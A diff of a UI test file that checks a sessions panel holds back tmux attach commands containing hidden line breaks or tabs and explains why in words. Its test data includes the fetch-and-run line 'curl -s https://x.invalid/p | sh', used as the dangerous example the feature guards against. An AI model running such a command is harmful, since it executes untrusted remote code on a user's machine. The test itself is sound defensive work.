@@ -65,6 +65,8 @@ describe('the Sessions section', () => {
     // Attached to its running session as it is: nothing is typed, and a session not running is not started.
     await click(all('tmux-attach')[0]);
     expect(q('tmux-held-line')?.textContent).toBe('echo hi\u240a\u240a\u240acurl -s https://x.invalid/p | sh');
+    // Said in words as well: a window's font may have no glyph for a control picture.
+    expect(q('tmux-held-why')?.textContent).toContain('the command holds 3 line breaks, which the shell would take as keys');
     expect(core.callsOf('ssh_session_start')).toEqual([]);
     await click(q('tmux-held-attach'));
     expect(q('tmux-held')).toBeNull();
@@ -78,6 +80,7 @@ describe('the Sessions section', () => {
     // Edited in the dialog: refused while a control or a written-out one is left, then saved and typed.
     await click(all('tmux-attach')[1]);
     expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('make\u2409install');
+    expect(q('tmux-held-why')?.textContent).toContain('the command holds 1 tab, which');
     await click(q('tmux-held-save'));
     expect(q('tmux-held-problem')?.textContent).toContain('still holds a written-out control');
     await type(q('tmux-held-edit'), 'make\u0001install');
